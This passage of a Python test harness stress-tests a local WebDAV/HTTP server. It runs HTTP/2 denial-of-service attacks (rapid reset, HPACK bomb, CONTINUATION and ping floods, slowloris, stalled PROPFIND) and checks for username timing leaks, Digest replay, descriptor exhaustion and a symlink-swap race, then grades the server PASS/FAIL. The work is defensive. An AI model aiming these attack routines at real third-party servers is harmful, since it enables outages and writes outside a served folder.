    """PROPFIND Depth: 1 of a folder of many entries from clients that never take the answer:
    PROPFIND_CONNECTIONS HTTP/2 connections of PROPFIND_STREAMS streams each behind a window of 0,
    and PROPFIND_READERLESS HTTP/1.1 clients with a small receive buffer that never read. The answer
    must be made as it is taken, not built whole and held."""
    count = env_number("PROPFIND_CONNECTIONS", 1)
    streams = env_number("PROPFIND_STREAMS", 100)
    readerless = env_number("PROPFIND_READERLESS", 20)
    path = os.environ.get("PROPFIND_PATH") or "/many/"
    failures = collections.Counter()
    start = time.monotonic()

    def make():
        sock = open_socket(target.port, target.tls, ["h2"] if target.tls else None)
        conn = H2(sock, h2_settings(window=0))
        block = request_block("PROPFIND", path, target.tls, extra=literal_new("depth", "1"))
        conn.out += b"".join(frame(HEADERS, END_STREAM | END_HEADERS, 2 * i + 1, block)
                             for i in range(streams))
        loop.add(conn)
        return conn

    conns = connect_many(count, make, deadline, failures)
    quiet = []
    request = (f"PROPFIND {path} HTTP/1.1\r\nHost: 127.0.0.1\r\nDepth: 1\r\n\r\n").encode()
    for _ in range(readerless):
        try:
            sock = open_socket(target.port, rcvbuf=4096)
            sock.setblocking(True)
            sock.sendall(request)
            quiet.append(sock)
        except OSError as e:
            failures[type(e).__name__] += 1
    loop.run(deadline, tick=target.guard.tripped)
    for sock in quiet:
        sock.close()
    answers = sum((c.statuses for c in conns), collections.Counter())
    return (f"{len(conns)} connections x {streams} streams: answers {counted(answers)}, "
            f"resets {counted(sum((c.resets for c in conns), collections.Counter()), ERROR_NAMES)}; "
            f"{len(quiet)} HTTP/1.1 clients that never read; {goaway_text(conns)}; "
            f"{closed_text(conns, len(conns), start)}{failures_text(failures)}")


ATTACKS = {
    "zero-window": zero_window,
    "stalled-bodies": stalled_bodies,
    "slowloris": slowloris,
    "big-heads": big_heads,
    "hpack-bomb": one_after_another(hpack_bomb),
    "ping-flood": one_after_another(ping_flood),
    "rapid-reset": one_after_another(rapid_reset),
    "continuation": one_after_another(continuation),
    "idle-tls": idle_tls,
    "stalled-propfind": stalled_propfind,
}

# How far an attack may raise the server's memory while it lasts (MiB over the start), where that
# is what the attack is about.
GROWTH_LIMITS_MIB = {"stalled-propfind": env_number("PROPFIND_GROWTH_MIB", 128.0, float)}

# ---- the prober ---------------------------------------------------------------------------------


def health_once(port, tls, timeout):
    """One GET of the health URL on a fresh connection: (milliseconds, error or None)."""
    t0 = time.monotonic()
    sock = None
    try:
        sock = socket.create_connection(("127.0.0.1", port), timeout=timeout)
        if tls:
            sock = tls_context(["http/1.1"]).wrap_socket(sock, server_hostname="127.0.0.1")
        sock.settimeout(max(0.01, timeout - (time.monotonic() - t0)))
        sock.sendall(b"GET /__tovu__/health HTTP/1.1\r\nHost: 127.0.0.1\r\nConnection: close\r\n\r\n")
        data = b""
        while True:
            if time.monotonic() - t0 > timeout:
                raise TimeoutError("timed out")
            sock.settimeout(max(0.01, timeout - (time.monotonic() - t0)))
            chunk = sock.recv(4096)
            if not chunk:
                break
            data += chunk
            if data.endswith(b'{"status":"OK"}'):
                break
        if not data.startswith(b"HTTP/1.1 200") or not data.endswith(b'{"status":"OK"}'):
            return (time.monotonic() - t0) * 1000, f"answer {data[:40]!r}"
        return (time.monotonic() - t0) * 1000, None
    except (OSError, ssl.SSLError) as e:
        return (time.monotonic() - t0) * 1000, type(e).__name__
    finally:
        if sock:
            sock.close()


def probe_main(args):
    """Probes every 100 ms and samples memory and descriptors every 100 ms until stdin closes;
    then prints the findings as JSON."""
    results, lock = [], threading.Lock()
    peak = {"rss": rss_mib(args.pid) or 0.0, "fds": fd_count(args.pid) or 0, "gone": False}
    stop = threading.Event()

    def sample():
        while not stop.wait(0.1):
            rss, fds = rss_mib(args.pid), fd_count(args.pid)
            if rss is None or fds is None:
                peak["gone"] = True
                continue
            peak["rss"] = max(peak["rss"], rss)
            peak["fds"] = max(peak["fds"], fds)

    def one():
        outcome = health_once(args.port, args.tls, PROBE_TIMEOUT)
        with lock:
            results.append(outcome)

    sampler = threading.Thread(target=sample, daemon=True)
    sampler.start()
    threads = []
    start = time.monotonic()
    k = 0
    print("ready", flush=True)
    while True:
        wake = start + k * 0.1
        readable, _, _ = select.select([sys.stdin], [], [], max(0.0, wake - time.monotonic()))
        if readable and not sys.stdin.buffer.read1(1):
            break
        if time.monotonic() >= wake:
            t = threading.Thread(target=one, daemon=True)
            t.start()
            threads.append(t)
            k += 1
    for t in threads:
        t.join(PROBE_TIMEOUT + 1)
    stop.set()
    sampler.join()
    with lock:
        latencies = sorted(ms for ms, _ in results)
        errors = collections.Counter(err for _, err in results if err)
    json.dump({"sent": len(results), "failed": sum(errors.values()), "errors": dict(errors),
               "max_ms": latencies[-1] if latencies else 0.0,
               "p99_ms": latencies[min(len(latencies) - 1, int(len(latencies) * 0.99))] if latencies else 0.0,
               "peak_rss": peak["rss"], "peak_fds": peak["fds"], "gone": peak["gone"]}, sys.stdout)
    print(flush=True)
    return 0


# ---- one attack, measured -----------------------------------------------------------------------

ROW = "{:<26} {:>6} {:>5} {:>8} {:>8} {:>17} {:>17}  {}"


def header():
    print(ROW.format("attack", "probes", "fail", "max ms", "p99 ms", "RSS MiB s/pk/end", "fds s/pk/end", "verdict"))


class Target:
    def __init__(self, port, pid, tls):
        self.port, self.pid, self.tls = port, pid, tls
        self.guard = Guard(pid)


def raise_nofile():
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    want = min(hard, 65536)
    if soft < want:
        resource.setrlimit(resource.RLIMIT_NOFILE, (want, hard))


def run_main(args):
    raise_nofile()
    target = Target(args.port, args.pid, args.tls)
    label = args.label or args.name
    start_rss, start_fds = rss_mib(args.pid), fd_count(args.pid)
    if start_rss is None:
        print(ROW.format(label, "-", "-", "-", "-", "-", "-", "FAIL (no server)"))
        return 1
    prober = subprocess.Popen([sys.executable, __file__, "probe", "--port", str(args.port), "--pid",
                               str(args.pid)] + (["--tls"] if args.tls else []),
                              stdin=subprocess.PIPE, stdout=subprocess.PIPE, text=True)
    prober.stdout.readline()  # "ready"
    loop = Loop()
    deadline = time.monotonic() + ATTACK_SECONDS
    broke = False
    try:
        note = ATTACKS[args.name](target, deadline, loop)
    except (OSError, ConnectionError) as e:
        note = f"the attack could not go on: {type(e).__name__}: {e}"
    except Exception as e:  # a fault of this script: say so, and still clean up and measure
        traceback.print_exc()
        note, broke = f"the attack broke: {type(e).__name__}: {e}", True
    if target.guard.reason:
        note += f"; {target.guard.reason}"
    loop.close_all()
    prober.stdin.close()
    probes = json.loads(prober.stdout.read() or "{}")
    prober.wait()
    time.sleep(SETTLE_SECONDS)
    end_rss, end_fds = rss_mib(args.pid), fd_count(args.pid)
    dead = end_rss is None or not alive(args.pid)

    reasons = ["the attack broke"] if broke else []
    if dead:
        reasons.append("server died")
    if probes.get("failed", 1):
        reasons.append("probes failed")
    if probes.get("max_ms", 1e9) > PROBE_LIMIT_MS:
        reasons.append("slow probes")
    if not dead and end_rss > start_rss + RSS_TOLERANCE_MIB:
        reasons.append("memory kept")
    growth_limit = GROWTH_LIMITS_MIB.get(args.name)
    if growth_limit is not None and probes.get("peak_rss", 0.0) - start_rss > growth_limit:
        reasons.append(f"memory grew past {growth_limit:.0f} MiB")
    if not dead and end_fds > start_fds + FD_TOLERANCE:
        reasons.append("descriptors kept")
    verdict = "PASS" if not reasons else "FAIL (" + ", ".join(reasons) + ")"
    peak_rss = max(probes.get("peak_rss", 0.0), start_rss, end_rss or 0)
    peak_fds = max(probes.get("peak_fds", 0), start_fds, end_fds or 0)
    rss = f"{start_rss:.0f}/{peak_rss:.0f}/" + ("-" if dead else f"{end_rss:.0f}")
    fds = f"{start_fds}/{peak_fds}/" + ("-" if dead else f"{end_fds}")
    print(ROW.format(label, probes.get("sent", 0), probes.get("failed", "-"), f"{probes.get('max_ms', 0):.0f}",
                     f"{probes.get('p99_ms', 0):.0f}", rss, fds, verdict))
    errors = probes.get("errors") or {}
    print("    " + note + (f"; probe errors: {counted(collections.Counter(errors))}" if errors else ""))
    if args.json:
        with open(args.json, "w") as f:
            json.dump({"attack": args.name, "label": label, "verdict": verdict, "note": note, "probes": probes,
                       "start_rss_mib": start_rss, "end_rss_mib": end_rss, "start_fds": start_fds,
                       "end_fds": end_fds, "attack_seconds": ATTACK_SECONDS}, f, indent=1)
    return 0 if not reasons else 1


# ---- authentication checks ----------------------------------------------------------------------


def http_exchange(sock, request):
    """Sends |request| on a keep-alive connection and reads one answer: (status, headers, body)."""
    sock.sendall(request)
    data = b""
    while b"\r\n\r\n" not in data:
        chunk = sock.recv(65536)
        if not chunk:
            raise ConnectionError("closed before the answer")
        data += chunk
    head, _, body = data.partition(b"\r\n\r\n")
    lines = head.decode("latin-1").split("\r\n")
    headers = [tuple(x.strip() for x in line.split(":", 1)) for line in lines[1:] if ":" in line]
    length = next((int(v) for k, v in headers if k.lower() == "content-length"), 0)
    while len(body) < length:
        chunk = sock.recv(65536)
        if not chunk:
            raise ConnectionError("closed inside the body")
        body += chunk
    return int(lines[0].split()[1]), headers, body


def timing_main(args):
    """Basic requests with a wrong password for a user whose password is hashed, against requests
    naming no user at all and, with --plain-user, requests for a user whose password is plain: all
    must cost the same, or the answer time tells which names exist."""
    count = env_number("TIMING_REQUESTS", 200)
    sock = socket.create_connection(("127.0.0.1", args.port), timeout=10)

    def request(user):
        token = base64.b64encode(f"{user}:not-the-password".encode()).decode()
        return f"GET /a.txt HTTP/1.1\r\nHost: 127.0.0.1\r\nAuthorization: Basic {token}\r\n\r\n".encode()

    kinds = [("wrong", request(args.user)), ("unknown", request("nobody-" + args.user))]
    if args.plain_user:
        kinds.append(("plain", request(args.plain_user)))
    times = {kind: [] for kind, _ in kinds}
    statuses = collections.Counter()
    for i in range(count + 10):
        # In turns that start with another kind each time, so a slow phase of a busy machine falls
        # on every kind alike.
        shift = i % len(kinds)
        for kind, req in kinds[shift:] + kinds[:shift]:
            t0 = time.perf_counter()
            status, _, _ = http_exchange(sock, req)
            elapsed = (time.perf_counter() - t0) * 1e6
            statuses[status] += 1
            if i >= 10:  # the first ten are a warm-up
                times[kind].append(elapsed)
    sock.close()
    med = {k: sorted(v)[len(v) // 2] for k, v in times.items()}
    ratios = {k: (med[k] / med["wrong"] if med["wrong"] else 0.0) for k in med if k != "wrong"}
    ok = all(0.8 <= r <= 1.25 for r in ratios.values()) and set(statuses) == {401}
    verdict = "PASS" if ok else "FAIL (" + ("answers " + counted(statuses) if set(statuses) != {401}
                                           else "some names answer at another speed") + ")"
    print(ROW.format("j user-name timing", "-", "-", "-", "-", "-", "-", verdict))
    medians = ", ".join(f"{k} {med[k]:.0f} us" for k in med)
    shares = ", ".join(f"{k}/wrong {r:.2f}" for k, r in ratios.items())
    print(f"    medians: {medians}; {shares} (PASS between 0.80 and 1.25); answers {counted(statuses)}")
    return 0 if ok else 1


def digest_main(args):
    """A Digest answer computed for one path, sent again for another path."""
    user, password = args.user, args.password
    sock = socket.create_connection(("127.0.0.1", args.port), timeout=10)
    status, headers, _ = http_exchange(sock, b"GET /pub/a.txt HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n")
    challenge = next((v for k, v in headers if k.lower() == "www-authenticate" and v.startswith("Digest ")), None)
    if status != 401 or not challenge:
        print(ROW.format("k Digest replay", "-", "-", "-", "-", "-", "-", "FAIL (no Digest challenge)"))
        print(f"    the first request answered {status} without a Digest challenge")
        return 1
    nonce = challenge.split('nonce="', 1)[1].split('"', 1)[0]

    def md5(text):
        return hashlib.md5(text.encode()).hexdigest()

    uri, nc, cnonce = "/pub/a.txt", "00000001", "0a4f113b"
    ha1 = md5(f"{user}:TOVU:{password}")
    ha2 = md5(f"GET:{uri}")
    response = md5(f"{ha1}:{nonce}:{nc}:{cnonce}:auth:{ha2}")
    auth = (f'Digest username="{user}", realm="TOVU", nonce="{nonce}", uri="{uri}", qop=auth, '
            f'nc={nc}, cnonce="{cnonce}", response="{response}"')

    def get(path):
        return http_exchange(sock, f"GET {path} HTTP/1.1\r\nHost: 127.0.0.1\r\nAuthorization: {auth}\r\n\r\n".encode())[0]

    own = get("/pub/a.txt")
    replayed = get("/priv/p.txt")
    sock.close()
    ok = own == 200 and replayed == 401
    if own != 200:
        verdict = f"FAIL (the honest request answered {own})"
    else:
        verdict = "PASS" if replayed == 401 else "FAIL (accepted on another path)"
    print(ROW.format("k Digest replay", "-", "-", "-", "-", "-", "-", verdict))
    print(f"    Digest for GET {uri}: {own} there, {replayed} on GET /priv/p.txt (PASS when 401)")
    return 0 if ok else 1


def descriptors_main(args):
    """The server's open-file limit lowered so that no descriptor number is free: a listing and a
    download on a connection opened before must answer 503 with Retry-After, the health answer must
    still come, and once the limit is back the download works again."""
    pid = args.pid
    sock = socket.create_connection(("127.0.0.1", args.port), timeout=10)

    def get(path):
        status, headers, _ = http_exchange(sock, f"GET {path} HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n".encode())
        return status, dict((k.lower(), v) for k, v in headers).get("retry-after")

    before = get("/")[0]
    used = {int(name) for name in os.listdir(f"/proc/{pid}/fd")}
    lowest_free = min(set(range(len(used) + 1)) - used)
    normal = resource.prlimit(pid, resource.RLIMIT_NOFILE)
    resource.prlimit(pid, resource.RLIMIT_NOFILE, (lowest_free, normal[1]))
    try:
        listing = get("/")
        download = get("/big.bin")
        health = get("/__tovu__/health")[0]
    finally:
        resource.prlimit(pid, resource.RLIMIT_NOFILE, normal)
    after = get("/__tovu__/health")[0]
    sock.close()
    ok = (before == 200 and listing == (503, "1") and download == (503, "1") and health == 200
          and after == 200)
    print(ROW.format("l no descriptor left", "-", "-", "-", "-", "-", "-", "PASS" if ok else "FAIL"))
    print(f"    listing {listing[0]}, download {download[0]} (Retry-After {download[1]}), health {health} "
          f"while out of descriptors; health {after} after (PASS: 503, 503, 200, 200)")
    return 0 if ok else 1


# ---- writes that try to leave the served folder ---------------------------------------------------


def vm_kib(pid, key):
    try:
        with open(f"/proc/{pid}/status") as f:
            for line in f:
                if line.startswith(key + ":"):
                    return int(line.split()[1])
    except OSError:
        pass
    return None


def tree_snapshot(top):
    """Every entry below |top| (links not followed): content for files, targets for links."""
    out = {}
    for dirpath, dirnames, filenames in os.walk(top):
        for name in dirnames + filenames:
            path = os.path.join(dirpath, name)
            rel = os.path.relpath(path, top)
            if os.path.islink(path):
                out[rel] = "-> " + os.readlink(path)
            elif os.path.isdir(path):
                out[rel] = "<dir>"
            else:
                with open(path, "rb") as f:
                    out[rel] = hashlib.sha256(f.read()).hexdigest()
    return out


def plain_request(port, method, path, headers=(), body=None):
    """One HTTP/1.1 request on a fresh connection; its status, or None when the exchange failed."""
    try:
        sock = socket.create_connection(("127.0.0.1", port), timeout=10)
    except OSError:
        return None
    try:
        head = f"{method} {path} HTTP/1.1\r\nHost: 127.0.0.1\r\nConnection: close\r\n"
        for h in headers:
            head += h + "\r\n"
        data = body or b""
        head += f"Content-Length: {len(data)}\r\n\r\n"
        return http_exchange(sock, head.encode() + data)[0]
    except (OSError, ValueError, IndexError):
        return None
    finally:
        sock.close()


def swap_main(args):
    """A folder of the served tree exchanged (renameat2 RENAME_EXCHANGE) with a link to a folder
    outside it, over and over, while clients send every write method into it. PASS when nothing
    outside changed: the same names, the same content, no work files."""
    import ctypes
    root, outside = args.root, args.outside
    seconds = env_number("ATTACK_SECONDS", 20.0, float)
    for top in (os.path.join(root, "sw"), outside):
        os.makedirs(os.path.join(top, "sub", "deeper"), exist_ok=True)
        for name, text in (("victim.txt", "victim"), ("a.txt", "a"), ("sub/b.txt", "b"), ("sub/deeper/c.txt", "c")):
            with open(os.path.join(top, name), "w") as f:
                f.write(text)
    with open(os.path.join(root, "seed.txt"), "w") as f:
        f.write("seed")
    link = os.path.join(root, "swlink")
    if not os.path.islink(link):
        os.symlink(outside, link)
    before = tree_snapshot(outside)

    libc = ctypes.CDLL(None, use_errno=True)
    exchange = 2  # RENAME_EXCHANGE
    at_fdcwd = -100
    stop = threading.Event()
    swaps = [0]

    def swapper():
        a, b = os.path.join(root, "sw").encode(), link.encode()
        while not stop.is_set():
            if libc.renameat2(at_fdcwd, a, at_fdcwd, b, exchange) == 0:
                swaps[0] += 1

    statuses = collections.Counter()
    lock = threading.Lock()

    def client(c):
        deadline = time.monotonic() + seconds
        i = 0
        while time.monotonic() < deadline:
            n = f"{c}-{i}"
            i += 1
            for method, path, headers, body in (
                ("PUT", f"/sw/new-{n}.txt", (), b"new"),
                ("PUT", f"/sw/made-{n}/deep/x.txt", (), b"new"),
                ("PUT", "/sw/victim.txt", (), b"replaced"),
                ("PATCH", "/sw/victim.txt", ("X-Update-Range: append",), b"appended"),
                ("PATCH", "/sw/a.txt", ("X-Update-Range: bytes=0-",), b"A"),
                ("MKCOL", f"/sw/col-{n}/inner", (), None),
                ("LOCK", f"/sw/locked-{n}.txt", (), None),
                ("COPY", "/seed.txt", (f"Destination: /sw/copy-{n}.txt",), None),
                ("MOVE", "/sw/a.txt", (f"Destination: /sw/moved-{n}.txt",), None),
                ("MOVE", "/sw/sub/deeper", (f"Destination: /taken-{n}",), None),
                ("DELETE", "/sw/victim.txt", (), None),
                ("DELETE", "/sw/sub", (), None),
            ):
                status = plain_request(args.port, method, path, headers, body)
                with lock:
                    statuses[f"{method} {status}"] += 1

    threads = [threading.Thread(target=swapper)] + [threading.Thread(target=client, args=(c,)) for c in range(4)]
    for t in threads:
        t.start()
    for t in threads[1:]:
        t.join()
    stop.set()
    threads[0].join()
    after = tree_snapshot(outside)
    added = sorted(set(after) - set(before))
    removed = sorted(set(before) - set(after))
    changed = sorted(k for k in set(before) & set(after) if before[k] != after[k])
    answered = sum(n for k, n in statuses.items() if not k.endswith(" None"))
    ok = not added and not removed and not changed and swaps[0] > 0 and answered > 0
    verdict = ("PASS" if ok else "FAIL (no swap happened)" if swaps[0] == 0 else
               "FAIL (no answers)" if answered == 0 else "FAIL (written outside)")
    print(ROW.format("m folder swapped for link", sum(statuses.values()), "-", "-", "-", "-", "-", verdict))
    print(f"    {swaps[0]} swaps; outside: {len(added)} added, {len(removed)} removed, {len(changed)} changed"
          f"{' e.g. ' + ', '.join((added + removed + changed)[:5]) if not ok else ''}; answers {counted(statuses)}")
    return 0 if ok else 1


def deep_delete_main(args):
    """DELETE of a tree DEEP_LEVELS (10000) deep, made directly on disk: PASS when it answers 204,
    the tree is gone, and the server's peak memory grew by less than DEEP_RSS_MIB (64) and its
    descriptors by less than DEEP_FDS (256) meanwhile."""
    levels = env_number("DEEP_LEVELS", 10000)
    limit_mib = env_number("DEEP_RSS_MIB", 64)
    limit_fds = env_number("DEEP_FDS", 256)
    top = os.path.join(args.root, "deep")
    fd = os.open(args.root, os.O_RDONLY | os.O_DIRECTORY)
    os.mkdir("deep", dir_fd=fd)
    for i in range(levels):
        nxt = os.open("deep" if i == 0 else "d", os.O_RDONLY | os.O_DIRECTORY, dir_fd=fd)
        os.close(fd)
        fd = nxt
        os.mkdir("d", dir_fd=fd)
        if i % 1000 == 0:
            os.close(os.open("file.txt", os.O_WRONLY | os.O_CREAT, 0o666, dir_fd=fd))
    os.close(fd)
    pid = args.pid
    hwm_before, fds_before = vm_kib(pid, "VmHWM"), fd_count(pid)
    peak_fds = [fds_before or 0]
    done = threading.Event()

    def sample():
        while not done.is_set():
            n = fd_count(pid)
            if n:
                peak_fds[0] = max(peak_fds[0], n)
            time.sleep(0.01)

    sampler = threading.Thread(target=sample)
    sampler.start()
    t0 = time.monotonic()
    try:
        sock = socket.create_connection(("127.0.0.1", args.port), timeout=300)
        status = http_exchange(sock, b"DELETE /deep HTTP/1.1\r\nHost: 127.0.0.1\r\n\r\n")[0]
        sock.close()
    except OSError as e:
        status = f"failed ({e})"
    elapsed = time.monotonic() - t0
    done.set()
    sampler.join()
    hwm_after = vm_kib(pid, "VmHWM")
    grew_mib = (hwm_after - hwm_before) / 1024 if hwm_after and hwm_before else None
    ok = (status == 204 and not os.path.lexists(top) and grew_mib is not None and grew_mib < limit_mib
          and peak_fds[0] - (fds_before or 0) < limit_fds)
    print(ROW.format("n deep DELETE", "-", "-", "-", "-",
                     f"{hwm_before / 1024 if hwm_before else 0:.0f}/{hwm_after / 1024 if hwm_after else 0:.0f}",
                     f"{fds_before}/{peak_fds[0]}", "PASS" if ok else "FAIL"))
    print(f"    {levels} levels: answer {status} after {elapsed:.1f} s, peak memory +{grew_mib or 0:.1f} MiB "
          f"(PASS below {limit_mib}), descriptors peaked at {peak_fds[0]} from {fds_before} "
          f"(PASS below +{limit_fds}); tree {'left behind' if os.path.lexists(top) else 'gone'}")
    return 0 if ok else 1


def main():
    p = argparse.ArgumentParser()
    p.add_argument("mode", choices=["run", "probe", "timing", "digest", "descriptors", "swap", "deep-delete", "header"])
    p.add_argument("name", nargs="?", choices=sorted(ATTACKS))
    p.add_argument("--port", type=int)
    p.add_argument("--pid", type=int)
    p.add_argument("--tls", action="store_true")
    p.add_argument("--label")
    p.add_argument("--json")
    p.add_argument("--user", default="bob")
    p.add_argument("--password", default="pw")
    p.add_argument("--root")
    p.add_argument("--outside")
    p.add_argument("--plain-user")
    args = p.parse_args()
    if args.mode == "header":
        header()
        return 0
    if args.mode == "probe":
        return probe_main(args)
    if args.mode == "timing":
        return timing_main(args)
    if args.mode == "digest":
        return digest_main(args)
    if args.mode == "descriptors":
        return descriptors_main(args)
    if args.mode == "swap":
        return swap_main(args)
    if args.mode == "deep-delete":
        return deep_delete_main(args)
    if not args.name:
        p.error("run needs an attack name")
    return run_main(args)


if __name__ == "__main__":
    sys.exit(main())
